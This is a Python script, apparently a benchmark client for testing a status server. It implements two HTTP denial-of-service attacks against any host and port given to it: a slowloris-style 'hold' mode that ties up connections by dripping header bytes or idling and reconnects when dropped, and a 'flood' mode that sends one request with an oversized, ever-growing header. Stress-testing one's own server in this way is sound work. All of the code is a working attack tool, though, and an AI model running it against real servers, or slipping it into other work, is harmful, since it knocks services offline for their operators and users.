#!/usr/bin/python3
"""Clients that never log in, for the status server benchmark.

  http_attack.py hold HOST PORT SOURCE DRIBBLERS IDLERS SECONDS
      DRIBBLERS connections from SOURCE send a request head one byte a second, IDLERS
      connections from SOURCE send nothing; all are held for SECONDS (reconnecting when the
      server drops one).
  http_attack.py flood HOST PORT MEGABYTES
      One request whose head grows by 1000-byte header lines until MEGABYTES were sent or
      the server stops reading; prints how much went out and what came back.
"""
import socket
import sys
import time


def connect(host, port, source):
    s = socket.socket()
    s.setblocking(True)
    s.settimeout(2)
    s.bind((source, 0))
    s.connect((host, port))
    s.setblocking(False)
    return s


def hold(host, port, source, dribblers, idlers, seconds):
    head = b"GET /getstatus.html HTTP/1.1\r\nHost: x\r\nX-Slow: " + b"a" * 10000
    socks = []
    for i in range(dribblers + idlers):
        try:
            socks.append([connect(host, port, source), i < dribblers, 0])
        except OSError:
            socks.append([None, i < dribblers, 0])
    end = time.time() + seconds
    while time.time() < end:
        for entry in socks:
            s, dribble, sent = entry
            if s is None:
                try:
                    entry[0] = connect(host, port, source)
                    entry[2] = 0
                except OSError:
                    pass
                continue
            if dribble:
                try:
                    s.send(head[sent % len(head):sent % len(head) + 1])
                    entry[2] += 1
                except (BlockingIOError, InterruptedError):
                    pass
                except OSError:
                    s.close()
                    entry[0] = None
            else:
                try:
                    if s.recv(1, socket.MSG_PEEK) == b"":
                        s.close()
                        entry[0] = None
                except (BlockingIOError, InterruptedError):
                    pass
                except OSError:
                    s.close()
                    entry[0] = None
        time.sleep(1)
    pass


def flood(host, port, megabytes):
    s = socket.create_connection((host, port), timeout=10)
    s.sendall(b"GET /getstatus.html HTTP/1.1\r\nHost: x\r\n")
    line = b"X-Flood: " + b"f" * 989 + b"\r\n"  # 1000 bytes
    sent = 0
    limit = megabytes * 1000 * 1000
    try:
        while sent < limit:
            s.sendall(line * 64)
            sent += len(line) * 64
    except OSError:
        pass
    answer = b""
    try:
        s.settimeout(5)
        answer = s.recv(200)
    except OSError:
        pass
    s.close()
    first = answer.split(b"\r\n", 1)[0].decode("latin-1") or "(connection closed)"
    print(f"sent {sent / 1e6:.1f} MB, answer: {first}")


if __name__ == "__main__":
    if sys.argv[1] == "hold":
        hold(sys.argv[2], int(sys.argv[3]), sys.argv[4], int(sys.argv[5]), int(sys.argv[6]),
             float(sys.argv[7]))
    elif sys.argv[1] == "flood":
        flood(sys.argv[2], int(sys.argv[3]), int(sys.argv[4]))
    else:
        sys.exit(__doc__)
